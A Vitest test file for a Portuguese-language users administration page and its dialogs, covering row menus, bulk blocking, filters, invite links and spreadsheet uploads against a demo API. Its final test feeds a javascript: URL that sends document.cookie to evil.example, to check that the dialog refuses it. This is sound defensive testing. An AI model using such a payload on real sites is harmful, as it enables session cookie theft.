/*
 * Exercises the users page and its dialogs against the demo API, whose seeded people the tests
 * refer to by name. One group checks the row menu's rules as a plain function; the next mounts the
 * whole page and works through rows, menus, filters and bulk actions; the last two mount single
 * dialogs. Elements are looked up in document.body on every call, since menus and dialogs render
 * outside the component and rows are redrawn after a load. Results are read from the page, the
 * store's alerts, the emitted events and the demo's request log.
 */
import { afterEach, describe, expect, it, vi } from 'vitest'
import { mount, type VueWrapper } from '@vue/test-utils'
import { Quasar } from 'quasar'
import type { Store } from 'vuex'
import { useDemoApi } from '~mock/node'
import { i18n } from '@/i18n'
import { storeSignedInAs } from '@/growthProcess/__fixtures__/signedInStore'
import { workbookFile } from '@/store/users/__fixtures__/workbooks'
import UsersConfig from './Users.vue'
import AddUsersSpreadsheetDialog from './AddUsersSpreadsheetDialog.vue'
import AddUsersDialog from './AddUsersDialog.vue'
import ChangePermissionsDialog from './ChangePermissionsDialog.vue'
import CopyInviteLinkDialog from './CopyInviteLinkDialog.vue'
import DeleteUserDialog from './DeleteUserDialog.vue'
import DeleteUsersDialog from './DeleteUsersDialog.vue'
import { rowMenuEntries } from './rowMenu'

const demo = useDemoApi()
let wrapper: VueWrapper | null = null

afterEach(() => {
  wrapper?.unmount()
  wrapper = null
  document.body.innerHTML = ''
})

/**
 * Signs in as user 2, the row the tests call the own one. Fields in institution are spread last,
 * so passing customFeatures would replace the whole object, not merge into it.
 */
function adminStore(institution: Record<string, unknown> = {}): Store<any> {
  const store = storeSignedInAs('admin')
  store.commit('setUser', { id: 2, name: 'Ana Administradora', email: 'admin@quorvel.test' })
  store.commit('setInstitution', { id: 1, customFeatures: { title: 'Zantrope', customLogin: ['email', 'cpf'] }, ...institution })
  return store
}

/**
 * The default store is built anew for each call, so nothing in it passes between tests. The own
 * row shows that the list arrived, and the loader must be off before anything is clicked.
 */
async function openPage(store = adminStore()): Promise<Store<any>> {
  wrapper = mount(UsersConfig, { attachTo: document.body, global: { plugins: [Quasar, i18n, store] } })
  await vi.waitFor(() => expect(text()).toContain('Ana Administradora'))
  await vi.waitFor(() => expect(store.getters.showContentLoader).toBe(false))
  return store
}

const text = () => document.body.textContent ?? ''
const dialog = () => document.body.querySelector('.q-dialog') as HTMLElement | null
/**
 * Rows may be replaced on reload, so look one up again after each load. A missing name gives
 * undefined despite the cast; inside vi.waitFor the resulting error just leads to another try.
 */
const rowOf = (name: string) => [...document.body.querySelectorAll('tbody tr')].find((row) => row.textContent?.includes(name)) as HTMLElement
const alertTexts = (store: Store<any>): string[] => store.getters.getAlerts.map((alert: { html: string }) => alert.html)
/**
 * Compares the whole aria-label, or the end of the text because an icon's ligature can stand
 * before the label. The first match wins, so give the dialog as root for labels such as 'Excluir'.
 */
function button(label: string, root: ParentNode = document.body): HTMLButtonElement {
  const found = [...root.querySelectorAll('button')].find((element) => element.getAttribute('aria-label') === label || element.textContent?.trim().endsWith(label))
  if (!found) throw new Error(`no button ${label}`)
  return found as HTMLButtonElement
}
/**
 * The menu opens some time after the click that asks for it, hence the wait. The whole trimmed
 * text must match, so 'Bloquear' isn't taken from a longer label.
 */
async function menuEntry(label: string): Promise<void> {
  await vi.waitFor(() => expect([...document.body.querySelectorAll('.q-menu .q-item')].some((item) => item.textContent?.trim() === label)).toBe(true))
  const item = [...document.body.querySelectorAll('.q-menu .q-item')].find((element) => element.textContent?.trim() === label) as HTMLElement
  item.click()
}
const checkboxOf = (row: HTMLElement) => row.querySelector('.q-checkbox') as HTMLElement
/**
 * Emits the request event QTable sends when its paging changes, so the page loads count rows from
 * page 1. Give a name that isn't shown yet, or the wait ends before the new rows come.
 */
async function showRows(count: number, name: string): Promise<void> {
  wrapper!.findComponent({ name: 'QTable' }).vm.$emit('request', { pagination: { page: 1, rowsPerPage: count, sortBy: null, descending: false } })
  await vi.waitFor(() => expect(text()).toContain(name))
}
// The seed's imported user stands on the first page, which then has no selection column.
const noImportedUser = () => demo.seed({ users: [{ id: 104, imported: false }] } as never)

describe('row menus', () => {
  // Status picks the entries for people who aren't imported. Imported ones get none, except in
  // institution 75, where an active one gets resetLink alone and a pending one still nothing.
  it.each([
    ['active', false, 1, ['permission', 'block', 'delete', 'resetLink']],
    ['blocked', false, 1, ['unblock', 'delete']],
    ['pending', false, 1, ['delete', 'resendInvite', 'inviteLink']],
    ['active', true, 1, []],
    ['pending', true, 75, []],
    ['active', true, 75, ['resetLink']],
  ] as const)('%s, imported %s, institution %s', (status, imported, institutionId, entries) => {
    expect(rowMenuEntries({ status, imported }, institutionId)).toEqual(entries)
  })
})

describe('UsersConfig', () => {
  it('shows the own row in bold without a menu and with its box disabled; a page with an imported user has no selection column', async () => {
    await openPage()
    const own = rowOf('Ana Administradora')
    expect(own.className).toContain('text-weight-bold')
    expect(own.querySelector('[aria-label^="Opções"]')).toBeNull()
    expect(rowOf('Eduardo Editor').querySelector('[aria-label="Opções Eduardo Editor"]')).not.toBeNull()
    expect(text()).toMatch(/1 - 10 de \d+/)
    // Twenty rows take in the imported user, and that single row removes the selection column from
    // the whole page, header box included.
    await showRows(20, 'Lia Login')
    expect(text()).toContain('529.982.247-25')
    expect(rowOf('Iara Importada').querySelector('.q-checkbox')).toBeNull()
    expect(rowOf('Iara Importada').querySelector('[aria-label^="Opções"]')).toBeNull()
    expect(document.body.querySelector('thead .q-checkbox')).toBeNull()
  })

  it('shows every user\'s role in the Permissão column, written as the dialogs write them', async () => {
    await openPage()
    await showRows(50, 'Vera Leitora')
    // The column is found by its heading, as its index shifts by one when the selection column is
    // there.
    const at = [...document.body.querySelectorAll('thead th')].findIndex((cell) => cell.textContent?.trim() === 'Permissão')
    // The cell's person icon is a ligature: its text is not the label.
    const role = (name: string) => rowOf(name).querySelectorAll('td')[at]?.textContent?.replace('person', '').trim()
    expect(Object.fromEntries(['Sônia Superadmin', 'Ana Administradora', 'Eduardo Editor', 'Vera Leitora', 'Gabriel Gestor', 'Marina Mentora', 'Paulo Professor', 'Lia Login'].map((name) => [name, role(name)]))).toEqual({
      'Sônia Superadmin': 'Super administrador',
      'Ana Administradora': 'Administrador',
      'Eduardo Editor': 'Editor de conteúdo',
      'Vera Leitora': 'Participante',
      'Gabriel Gestor': 'Gestor',
      'Marina Mentora': 'Mentor',
      'Paulo Professor': 'Professor',
      'Lia Login': 'Mentor',
    })
  })

  it('bulk block waits for every answer: the own row is refused and counted, the others are blocked', async () => {
    // With the imported user in it the page would offer no boxes to tick.
    noImportedUser()
    const store = await openPage()
    checkboxOf(rowOf('Eduardo Editor')).click()
    await vi.waitFor(() => expect(text()).toContain('1 usuário selecionado'))
    // own is a function declaration at the end of the test, hoisted and thus callable here.
    expect(own().querySelector('.q-checkbox')?.getAttribute('aria-disabled')).toBe('true')
    button('Limpar Seleção').click()
    await vi.waitFor(() => expect(text()).not.toContain('selecionado'))
    // The select-all box takes the own row too.
    ;(document.body.querySelector('thead .q-checkbox') as HTMLElement).click()
    await vi.waitFor(() => expect(text()).toMatch(/10 usuários selecionados/))
    // Combined with the own row, this gives the alert's count: 1 refused without a request plus 1
    // failed on the server is 2 of 10.
    demo.fail('users/3', 500, { method: 'PUT', times: 1 })
    button('Opções').click()
    await menuEntry('Bloquear')
    await vi.waitFor(() => expect(alertTexts(store)[0]).toBe('Não foi possível bloquear 2 usuários.'))
    expect(alertTexts(store)).toContain('Você não pode bloquear seu próprio usuário.')
    // Ten selected less the own row makes 9 PUTs; the pattern only lets through paths that end in
    // a user's number.
    expect(demo.requests(/\/users\/\d+$/).filter((entry) => entry.method === 'PUT')).toHaveLength(9)
    expect(rowOf('Gabriel Gestor').textContent).toContain('Bloqueado')
    expect(rowOf('Eduardo Editor').textContent).toContain('Ativo')

    function own() {
      return rowOf('Ana Administradora')
    }
  })

  it('filters by profile and status, and a failed load keeps the rows', async () => {
    await openPage()
    button('Por perfil / Por status').click()
    await vi.waitFor(() => expect(text()).toContain('Por status'))
    const box = (label: string) => [...document.body.querySelectorAll('.q-menu .q-checkbox')].find((element) => element.textContent?.includes(label)) as HTMLElement
    expect(button('Limpar Filtros').disabled).toBe(true)
    // This click unticks the box: active people leave the list and pending ones remain.
    box('Ativo').click()
    await vi.waitFor(() => expect(text()).not.toContain('Eduardo Editor'))
    expect(text()).toContain('Igor Convidado')
    // The filtering is done by the request, so the query is checked as well as the rows.
    const last = demo.requests('users').at(-1)!
    expect(last.query).toMatchObject({ 'filter[confirmed_at][isnull]': '', 'page[number]': '1' })
    demo.fail('users', 500, { method: 'GET', times: 1 })
    box('Bloqueado').click()
    // The logged status 500 shows that the refused load has been answered; only then does it mean
    // something that the old rows are still there.
    await vi.waitFor(() => expect(demo.requests('users').at(-1)!.status).toBe(500))
    expect(text()).toContain('Igor Convidado')
    button('Limpar Filtros').click()
    await vi.waitFor(() => expect(text()).toContain('Eduardo Editor'))
    expect(Object.keys(demo.requests('users').at(-1)!.query).filter((key) => /roles|confirmed/.test(key))).toEqual([])
  })

  it('the invitation link: Copiar waits for the link, and another user never sees the first one', async () => {
    const store = await openPage()
    // The first link request never gets an answer, which holds the dialog in its waiting state
    // with no link to copy.
    demo.hang('users/102/confirmation_link', { times: 1 })
    await showRows(20, 'Igor Convidado')
    button('Opções Igor Convidado').click()
    await menuEntry('Copiar link do convite')
    await vi.waitFor(() => expect(dialog()?.textContent).toContain('Link de ativação do convite'))
    expect(button('Copiar', dialog()!).disabled).toBe(true)
    button('Cancelar', dialog()!).click()
    await vi.waitFor(() => expect(dialog()).toBeNull())
    // A second pending user, whose link arrives.
    demo.seed({ users: [{ id: 106, invitationPending: true }] } as never)
    // The seed changes only the demo's data, so the list has to be asked for again. showRows
    // wouldn't do, because this name may already be shown; the wait is for the new status instead.
    wrapper!.findComponent({ name: 'QTable' }).vm.$emit('request', { pagination: { page: 1, rowsPerPage: 20, sortBy: null, descending: false } })
    await vi.waitFor(() => expect(rowOf('Paula Primeiro Acesso').textContent).toContain('Pendente'))
    button('Opções Paula Primeiro Acesso').click()
    await menuEntry('Copiar link do convite')
    await vi.waitFor(() => expect(dialog()?.textContent).toContain('demo-invite-user-106-'))
    // The link holds the user's id, so 102 here would mean the first dialog's state was carried
    // over.
    expect(dialog()!.textContent).not.toContain('demo-invite-user-102-')
    expect(button('Copiar', dialog()!).disabled).toBe(false)
    button('Cancelar', dialog()!).click()
    await vi.waitFor(() => expect(dialog()).toBeNull())
    expect(alertTexts(store)).toEqual([])
  })

  it('changes the role of one row, preselected; Salvar stays disabled without a role for several', async () => {
    noImportedUser()
    const store = await openPage()
    button('Opções Eduardo Editor').click()
    await menuEntry('Permissão de acesso')
    await vi.waitFor(() => expect(dialog()?.textContent).toContain('Permissão'))
    // The role already held is shown without a choice being made, so Salvar can be used at once.
    expect(dialog()!.textContent).toContain('Editor de conteúdo')
    expect(dialog()!.textContent).toContain('Permite criar e editar cursos e formações em sua conta Zantrope.')
    // Refused once: the dialog stays open and the same button then succeeds.
    demo.fail('users/assign_role', 500, { times: 1 })
    button('Salvar', dialog()!).click()
    await vi.waitFor(() => expect(alertTexts(store)).toContain('Algo deu errado ao alterar a permissão do usuário.'))
    expect(dialog()).not.toBeNull()
    button('Salvar', dialog()!).click()
    await vi.waitFor(() => expect(dialog()).toBeNull())
    expect(alertTexts(store)[0]).toBe('Permissão do usuário alterada com sucesso!')

    ;(document.body.querySelector('thead .q-checkbox') as HTMLElement).click()
    await vi.waitFor(() => expect(text()).toMatch(/10 usuários selecionados/))
    button('Opções').click()
    await menuEntry('Permissão de acesso')
    await vi.waitFor(() => expect(dialog()?.textContent).toContain('+2'))
    expect(dialog()!.querySelectorAll('.profile-icon, [class*="profile"]').length).toBeGreaterThan(0)
    expect(button('Salvar', dialog()!).disabled).toBe(true)
    button('Cancelar', dialog()!).click()
    // Cancelling also clears the selection behind the dialog.
    await vi.waitFor(() => expect(text()).not.toContain('usuários selecionados'))
  })

  it('a refused deletion shows the names and the row stays', async () => {
    const store = await openPage()
    await showRows(100, 'Vera Leitora')
    button('Opções Vera Leitora').click()
    await menuEntry('Excluir')
    await vi.waitFor(() => expect(dialog()?.textContent).toContain('Confirmar exclusão'))
    button('Sim, excluir', dialog()!).click()
    // No failure is set up here: the demo refuses by itself, as this person takes part in an
    // active cycle, and the alert ends with the name.
    await vi.waitFor(() => expect(alertTexts(store)).toContain('Um ou mais usuários participam de algum ciclo ativo:Vera Leitora.'))
    await vi.waitFor(() => expect(demo.requests('users').filter((entry) => entry.method === 'GET').length).toBeGreaterThan(1))
    expect(text()).toContain('Vera Leitora')
  })
})

describe('the dialogs of the users page', () => {
  const vera = { id: '4', name: 'Vera Leitora', email: 'viewer@quorvel.test', status: 'active', role: 'viewer' }
  // A click outside leaves them open; Escape closes them, as the kit's dialogs close.
  it.each([
    ['AddUsersSpreadsheetDialog', AddUsersSpreadsheetDialog, {}],
    ['AddUsersDialog', AddUsersDialog, {}],
    ['ChangePermissionsDialog', ChangePermissionsDialog, { usersToChangePermissions: [vera] }],
    ['CopyInviteLinkDialog', CopyInviteLinkDialog, { inviteLink: 'http://localhost/#/invite/x' }],
    ['DeleteUserDialog', DeleteUserDialog, { userToBeDeleted: vera }],
    ['DeleteUsersDialog', DeleteUsersDialog, { usersSelected: [vera] }],
  ] as const)('%s closes on Escape', async (_name, component, props) => {
    wrapper = mount(component as never, { attachTo: document.body, props: { dialogStatus: true, ...props } as never, global: { plugins: [Quasar, i18n, adminStore()] } })
    // Escape sent before the card is drawn would find no open dialog to close.
    await vi.waitFor(() => expect(dialog()?.querySelector('.q-card')).toBeTruthy())
    // Quasar closes on the keyup of key code 27 that follows its keydown, and listens on window,
    // so both events are sent and must bubble up from document.
    for (const type of ['keydown', 'keyup']) document.dispatchEvent(new KeyboardEvent(type, { key: 'Escape', keyCode: 27, bubbles: true }))
    await vi.waitFor(() => expect(wrapper!.emitted('closeDialog')).toBeTruthy())
  })
})

describe('AddUsersSpreadsheetDialog', () => {
  async function openDialog() {
    const store = adminStore()
    wrapper = mount(AddUsersSpreadsheetDialog, { attachTo: document.body, props: { dialogStatus: true }, global: { plugins: [Quasar, i18n, store] } })
    await vi.waitFor(() => expect(dialog()?.textContent).toContain('Cadastro/alocação via planilha'))
    return store
  }
  // A script can't fill a file input's files with an array, so the property is redefined on the
  // element. configurable lets the same input be given another file later.
  const choose = async (file: File) => {
    const input = dialog()!.querySelector('input[type=file]') as HTMLInputElement
    Object.defineProperty(input, 'files', { value: [file], configurable: true })
    input.dispatchEvent(new Event('change'))
  }

  it.each([
    // The extension is read without case.
    ['USUARIOS.XLSX', 'Pessoa uma 00003'],
    ['usuarios.xls', 'Formato de arquivo não suportado: planilhas .xls não são lidas. Salve-a como .xlsx ou .csv (em "Salvar como") e escolha o novo arquivo.'],
    ['Turma.ODS', 'Formato de arquivo não suportado: planilhas .ods não são lidas.'],
    ['usuarios.pdf', 'Formato de arquivo não suportado. Escolha uma planilha .xlsx ou .csv.'],
    // A workbook named as a CSV is read as the text it is not.
    ['usuarios.csv', 'Não foi possível ler a planilha.'],
    ['lista.2024.xlsx', 'Pessoa uma 00003'],
  ])('%s: %s', async (name, shown) => {
    await openDialog()
    // The same workbook goes under every name, so the name alone decides the outcome; for
    // 'lista.2024.xlsx' the part after the last dot counts.
    await choose(workbookFile('one-sheet.xlsx', name))
    await vi.waitFor(() => expect(dialog()!.textContent).toContain(shown))
  })

  it('refuses a file above 50mb before reading it, and a file that is no workbook with a clear message', async () => {
    await openDialog()
    const big = workbookFile('one-sheet.xlsx', 'grande.xlsx')
    // 50 × 1024 × 1024 + 1 is 52,428,801, one byte above the limit. The content stays a small
    // readable workbook, so only the size can have it refused.
    Object.defineProperty(big, 'size', { value: 50 * 1024 * 1024 + 1 })
    await choose(big)
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('O arquivo ultrapassa o limite de 50mb.'))
    // Passes the check on the extension and fails when the content is read.
    await choose(new File(['não é planilha'], 'falsa.xlsx'))
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Não foi possível ler a planilha.'))
  })

  it('a header-only sheet keeps Cadastrar disabled; two sheets are both shown, counted and sent', async () => {
    const store = await openDialog()
    await choose(workbookFile('header-only.xlsx'))
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Não há ninguém para cadastrar: a planilha só tem os títulos das colunas.'))
    expect(button('Cadastrar', dialog()!).disabled).toBe(true)
    button('Excluir header-only.xlsx', dialog()!).click()
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Arraste uma planilha'))
    await choose(workbookFile('two-sheets.xlsx'))
    await vi.waitFor(() => expect(button('Cadastrar', dialog()!).disabled).toBe(false))
    button('Cadastrar', dialog()!).click()
    // Eight is the total over both sheets.
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Tem certeza que deseja cadastrar/alocar 8 usuários da planilha?'))
    button('Sim, prosseguir', dialog()!).click()
    await vi.waitFor(() => expect(alertTexts(store)).toContain('8 cadastros/alocações realizados com sucesso.'))
    expect(wrapper!.emitted('closeDialog')).toBeTruthy()
  })

  it('refused rows lead to the error view; Voltar leads to an empty first step, Baixar saves the report under its own name and closes', async () => {
    const store = await openDialog()
    const saved: Array<{ href: string | null; download: string }> = []
    // Records the anchor's click instead of letting it navigate. It has to be a function, not an
    // arrow, for this to be the anchor; button clicks are untouched.
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      saved.push({ href: this.getAttribute('href'), download: this.download })
    })
    // The demo keeps the report as a blob address of the page's own origin, as a browser gives it.
    vi.spyOn(URL, 'createObjectURL').mockReturnValue(`${'blob:'}${window.location.origin}/relatorio`)
    await choose(workbookFile('refused-rows.xlsx'))
    await vi.waitFor(() => expect(button('Cadastrar', dialog()!).disabled).toBe(false))
    button('Cadastrar', dialog()!).click()
    await vi.waitFor(() => expect(button('Sim, prosseguir', dialog()!)).toBeTruthy())
    demo.fail('users/batch_create.formdata', 500, { times: 1 })
    button('Sim, prosseguir', dialog()!).click()
    await vi.waitFor(() => expect(alertTexts(store)).toContain('Não foi possível enviar a planilha. Tente novamente.'))
    // A click on a disabled button does nothing, so the retry waits until the failed sending has
    // released it.
    await vi.waitFor(() => expect(button('Sim, prosseguir', dialog()!).disabled).toBe(false))
    button('Sim, prosseguir', dialog()!).click()
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Erro de cadastro/alocação via planilha'))
    // What went through is said beside what failed, and the list is asked again at once.
    expect(dialog()!.textContent).toContain('2 cadastros/alocações realizados com sucesso.')
    expect(dialog()!.textContent).toContain('2 linhas não foram cadastradas.')
    // Emitted while the error view is still open, as two people were registered already.
    expect(wrapper!.emitted('refreshUserList')).toHaveLength(1)
    button('Voltar', dialog()!).click()
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Arraste uma planilha'))
    expect(wrapper!.emitted('reopenDialogAddUsersSpreadsheet')).toHaveLength(1)

    // The same sheet again: its people are members now, and nobody is left to register.
    await choose(workbookFile('refused-rows.xlsx'))
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Todos os e-mails da planilha já estão cadastrados nesta instituição'))
    expect(button('Cadastrar', dialog()!).disabled).toBe(true)
    button('Excluir refused-rows.xlsx', dialog()!).click()
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Arraste uma planilha'))
    // Puts the demo's data back, so the people registered above are new again and the sheet can
    // reach the error view a second time.
    demo.reset()

    await choose(workbookFile('refused-rows.xlsx'))
    await vi.waitFor(() => expect(button('Cadastrar', dialog()!).disabled).toBe(false))
    button('Cadastrar', dialog()!).click()
    await vi.waitFor(() => expect(button('Sim, prosseguir', dialog()!)).toBeTruthy())
    button('Sim, prosseguir', dialog()!).click()
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('Erro de cadastro/alocação via planilha'))
    // closeDialog may have been emitted earlier in this test, so only a rise above this count
    // proves that Baixar closes it.
    const closings = wrapper!.emitted('closeDialog')?.length ?? 0
    button('Baixar', dialog()!).click()
    // Checked without waiting, so the download has to start within the click itself.
    expect(saved).toEqual([{ href: `blob:${window.location.origin}/relatorio`, download: 'usuarios-que-falharam.csv' }])
    await vi.waitFor(() => expect(wrapper!.emitted('closeDialog')!.length).toBeGreaterThan(closings))
    // Hands the real click and createObjectURL back to the tests that follow.
    vi.restoreAllMocks()
  })

  // Semicolon and comma both serve as separator. In the first case one address lacks its @ and
  // 'Mentor' isn't accepted as a role here, so nobody is left. A null note means no message is
  // checked.
  it.each([
    ['every row refused', 'Nome;E-mail;Permissão\nAna;ana.escola.test;\nBia;bia@escola.test;Mentor\n', 'Nenhuma linha da planilha pode ser cadastrada: todas têm e-mail inválido ou permissão não reconhecida.'],
    ['no e-mail column', 'Nome;Endereço\nAna;ana@escola.test\n', 'A planilha não tem a coluna "E-mail", e estas colunas não são reconhecidas: "Endereço".'],
    ['only blank lines under the header', 'Nome,E-mail,Permissão\n,,\n  , ,\n', null],
  ])('a CSV with %s leaves nothing to send', async (_case, text, note) => {
    await openDialog()
    await choose(new File([text], 'lista.csv', { type: 'text/csv' }))
    await vi.waitFor(() => expect(dialog()!.textContent).toContain('lista.csv'))
    if (note) await vi.waitFor(() => expect(dialog()!.textContent).toContain(note))
    expect(button('Cadastrar', dialog()!).disabled).toBe(true)
  })

  it('opens no template address that is not a web one', async () => {
    await openDialog()
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    // Unlike the outer button, which it shadows, it gives undefined rather than throwing while the
    // template button isn't there yet.
    const button = () => [...dialog()!.querySelectorAll('button')].find((entry) => entry.textContent?.includes('Baixar planilha modelo')) as HTMLButtonElement | undefined
    await vi.waitFor(() => expect(button()).toBeTruthy())
    ;(wrapper!.vm as any).infos = { templateUrl: 'javascript:fetch("https://evil.example/?"+document.cookie)', tutorialUrl: 'javascript:alert(1)' }
    await vi.waitFor(() => expect(dialog()!.querySelector('a[href^="javascript"]')).toBeNull())
    button()!.click()
    // The button was clicked, yet a templateUrl that isn't a web address must not reach
    // window.open.
    expect(open).not.toHaveBeenCalled()
    vi.restoreAllMocks()
  })
})
